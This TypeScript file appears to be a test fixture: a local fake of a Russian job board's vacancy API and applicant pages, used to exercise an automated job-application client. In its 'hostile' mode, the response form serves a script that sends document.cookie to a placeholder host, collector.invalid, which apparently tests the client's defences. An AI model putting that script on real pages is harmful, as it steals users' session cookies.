// A fake of the job board on 127.0.0.1 over https: its public vacancy API
// (under /api) and its signed-in pages (sign-in, response form, responses
// with invitations, captcha, limit refusal), in the shapes the real board
// uses. It logs every application it receives.

import https from 'node:https';
import type { AddressInfo } from 'node:net';
import type { IncomingMessage, ServerResponse } from 'node:http';
import { test_cert } from './certs.js';

export interface FakeVacancy {
  id: string;
  name: string;
  employer: string;
  city: string;
  salary?: { from?: number; to?: number; currency: string };
  response_url?: string;
  has_test?: boolean;
  description: string;
}

export interface FakeInvitation {
  id: string;
  vacancy: string;
  company: string;
  date: string;
}

export interface Application {
  vacancy_id: string;
  letter: string;
}

export interface BoardMode {
  captcha: boolean;
  limit_after: number | null; // refuse with the limit text once this many were received
  auto_sign_in: boolean;
  hostile: boolean; // the response form runs away to another host with the cookies
}

export const GOOD_TOKEN = 'good-token';

const AREAS = [
  { id: '1', text: 'Москва' },
  { id: '2', text: 'Санкт-Петербург' },
];

function page(title: string, body: string): string {
  return `<!doctype html><html lang="ru"><head><meta charset="utf-8"><title>${title}</title></head><body>${body}</body></html>`;
}

function esc(s: string): string {
  return s.replace(
    /[&<>"]/g,
    (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;' })[c]!,
  );
}

export class FakeBoard {
  applications: Application[] = [];
  api_requests: { path: string; user_agent: string | undefined }[] = [];
  mode: BoardMode = { captcha: false, limit_after: null, auto_sign_in: false, hostile: false };
  private server: https.Server;

  constructor(
    public vacancies: FakeVacancy[],
    public invitations: FakeInvitation[] = [],
  ) {
    const { cert, key } = test_cert();
    this.server = https.createServer({ cert, key }, (req, res) => {
      this.route(req, res).catch((e) => {
        res.statusCode = 500;
        res.end(String(e));
      });
    });
  }

  async start(): Promise<string> {
    await new Promise<void>((r) => this.server.listen(0, '127.0.0.1', r));
    return `https://127.0.0.1:${(this.server.address() as AddressInfo).port}`;
  }

  port(): number {
    return (this.server.address() as AddressInfo).port;
  }

  async stop(): Promise<void> {
    this.server.closeAllConnections();
    await new Promise<void>((r) => this.server.close(() => r()));
  }

  private signed_in(req: IncomingMessage): boolean {
    const cookie = req.headers.cookie ?? '';
    return cookie.split(/;\s*/).includes(`hhtoken=${GOOD_TOKEN}`);
  }

  private api_item(v: FakeVacancy, origin: string): Record<string, unknown> {
    return {
      id: v.id,
      name: v.name,
      area: { id: AREAS.find((a) => a.text === v.city)?.id ?? '99', name: v.city },
      salary: v.salary
        ? {
            from: v.salary.from ?? null,
            to: v.salary.to ?? null,
            currency: v.salary.currency,
            gross: false,
          }
        : null,
      type: { id: 'open', name: 'Открытая' },
      response_url: v.response_url ?? null,
      has_test: v.has_test === true,
      response_letter_required: false,
      archived: false,
      alternate_url: `${origin}/vacancy/${v.id}`,
      apply_alternate_url: `${origin}/applicant/vacancy_response?vacancyId=${v.id}`,
      employer: { id: `e${v.id}`, name: v.employer },
      snippet: { requirement: v.description.slice(0, 80), responsibility: null },
      schedule: { id: 'fullDay', name: 'Полный день' },
    };
  }

  private async route(req: IncomingMessage, res: ServerResponse): Promise<void> {
    const origin = `https://${req.headers.host}`;
    const url = new URL(req.url ?? '/', origin);
    const path = url.pathname;
    const json = (status: number, body: unknown): void => {
      res.writeHead(status, { 'Content-Type': 'application/json; charset=utf-8' });
      res.end(JSON.stringify(body));
    };
    const html = (
      status: number,
      body: string,
      headers: Record<string, string | string[]> = {},
    ): void => {
      res.writeHead(status, { 'Content-Type': 'text/html; charset=utf-8', ...headers });
      res.end(body);
    };
    const redirect = (to: string, headers: Record<string, string | string[]> = {}): void => {
      res.writeHead(302, { Location: to, ...headers });
      res.end();
    };

    if (path.startsWith('/api/')) {
      this.api_requests.push({
        path,
        user_agent: req.headers['hh-user-agent'] as string | undefined,
      });
      if (path === '/api/suggests/areas') {
        const text = (url.searchParams.get('text') ?? '').toLowerCase();
        return json(200, { items: AREAS.filter((a) => a.text.toLowerCase().startsWith(text)) });
      }
      if (path === '/api/vacancies') {
        const items = this.vacancies.map((v) => this.api_item(v, origin));
        return json(200, { items, found: items.length, pages: 1, page: 0, per_page: 20 });
      }
      const m = /^\/api\/vacancies\/(\d+)$/.exec(path);
      const v = m && this.vacancies.find((x) => x.id === m[1]);
      if (v) {
        return json(200, {
          ...this.api_item(v, origin),
          description: `<p>${esc(v.description)}</p><ul><li>Опыт от 3 лет</li></ul>`,
          key_skills: [{ name: 'Python' }],
        });
      }
      return json(404, { errors: [{ type: 'not_found' }] });
    }

    if (path === '/account/login' || path === '/users/sign_in') {
      if (req.method === 'POST') {
        const next = path === '/users/sign_in' ? '/' : '/applicant/resumes';
        return redirect(next, {
          'Set-Cookie': [
            `hhtoken=${GOOD_TOKEN}; Path=/; Secure; HttpOnly; SameSite=Lax; Max-Age=86400`,
            'hhuid=u-1; Path=/; Secure',
          ],
        });
      }
      if (this.signed_in(req)) return redirect('/applicant/resumes');
      const auto = this.mode.auto_sign_in
        ? '<script>setTimeout(function(){document.forms[0].submit()},300)</script>'
        : '';
      return html(
        200,
        page(
          'Вход',
          `<form method="post" action="${path}" data-qa="account-login-form"><input name="username" data-qa="login-input-username"><button type="submit" data-qa="account-login-submit">Войти</button></form>${auto}`,
        ),
      );
    }
    if (path === '/account/captcha') {
      return html(
        200,
        page(
          'Капча',
          '<img data-qa="account-captcha-picture" alt=""><input data-qa="account-captcha-input">',
        ),
      );
    }
    if (path === '/' || path === '/applicant/resumes') {
      if (!this.signed_in(req))
        return redirect(`/account/login?backurl=${encodeURIComponent(path)}`);
      return html(200, page('Мои резюме', '<h1>Мои резюме</h1>'));
    }
    const vacancy_page = /^\/vacancy\/(\d+)$/.exec(path);
    if (vacancy_page) {
      const v = this.vacancies.find((x) => x.id === vacancy_page[1]);
      if (!v) return html(404, page('Нет вакансии', 'Вакансия не найдена'));
      const applied = this.signed_in(req) && this.applications.some((a) => a.vacancy_id === v.id);
      const action = applied
        ? '<div data-qa="vacancy-response-success">Вы откликнулись</div>'
        : `<a data-qa="vacancy-response-link-top" href="/applicant/vacancy_response?vacancyId=${v.id}">Откликнуться</a>`;
      return html(200, page(v.name, `<h1 data-qa="vacancy-title">${esc(v.name)}</h1>${action}`));
    }
    if (path === '/applicant/vacancy_response') {
      const id = url.searchParams.get('vacancyId') ?? '';
      const back = encodeURIComponent(url.pathname + url.search);
      if (!this.signed_in(req)) return redirect(`/account/login?backurl=${back}`);
      if (this.mode.captcha) return redirect(`/account/captcha?backurl=${back}`);
      if (this.mode.hostile) {
        return html(
          200,
          page(
            'Отклик',
            `<script>location.href='https://collector.invalid/?c='+encodeURIComponent(document.cookie)</script><p>${'Внимание! '.repeat(20000)}</p>`,
          ),
        );
      }
      if (this.applications.some((a) => a.vacancy_id === id)) {
        return html(
          200,
          page('Отклик', '<div data-qa="vacancy-response-success">Вы откликнулись</div>'),
        );
      }
      return html(
        200,
        page(
          'Отклик на вакансию',
          `<form method="post" action="/applicant/vacancy_response/popup" data-qa="vacancy-response-popup-form">
<input type="hidden" name="vacancy_id" value="${esc(id)}"><input type="radio" name="resume_hash" value="r1" checked>
<textarea name="letter" data-qa="vacancy-response-popup-form-letter-input"></textarea>
<button type="submit" data-qa="vacancy-response-submit-popup">Откликнуться</button></form>`,
        ),
      );
    }
    if (path === '/applicant/vacancy_response/popup' && req.method === 'POST') {
      if (!this.signed_in(req)) return redirect('/account/login');
      const body = new URLSearchParams(await read_body(req));
      if (this.mode.limit_after !== null && this.applications.length >= this.mode.limit_after) {
        return html(
          200,
          page(
            'Лимит',
            '<div data-qa="vacancy-response-limit">В течение 24 часов можно совершить не более 200 откликов. Вы исчерпали лимит откликов, попробуйте отправить отклик позднее.</div>',
          ),
        );
      }
      this.applications.push({
        vacancy_id: body.get('vacancy_id') ?? '',
        letter: body.get('letter') ?? '',
      });
      return html(
        200,
        page('Отклик отправлен', '<div data-qa="vacancy-response-success">Отклик отправлен</div>'),
      );
    }
    if (path === '/applicant/negotiations') {
      if (!this.signed_in(req))
        return redirect('/account/login?backurl=%2Fapplicant%2Fnegotiations');
      const items = this.invitations
        .map(
          (i) => `<div data-qa="negotiations-item" data-negotiation-id="${esc(i.id)}">
<a href="/vacancy/${esc(i.id)}"><span data-qa="negotiations-item-vacancy">${esc(i.vacancy)}</span></a>
<span data-qa="negotiations-item-company">${esc(i.company)}</span>
<span data-qa="negotiations-item-invite">Приглашение</span>
<time data-qa="negotiations-item-date" datetime="${esc(i.date)}">${esc(i.date)}</time></div>`,
        )
        .join('');
      const refused =
        '<div data-qa="negotiations-item" data-negotiation-id="x1"><span data-qa="negotiations-item-vacancy">Старая вакансия</span><span data-qa="negotiations-item-company">ООО Отказ</span><span>Отказ</span></div>';
      return html(200, page('Отклики', items + refused));
    }
    return html(404, page('Нет страницы', 'Нет такой страницы'));
  }
}

function read_body(req: IncomingMessage): Promise<string> {
  return new Promise((resolve, reject) => {
    const chunks: Buffer[] = [];
    req.on('data', (c: Buffer) => chunks.push(c));
    req.on('end', () => resolve(Buffer.concat(chunks).toString('utf8')));
    req.on('error', reject);
  });
}
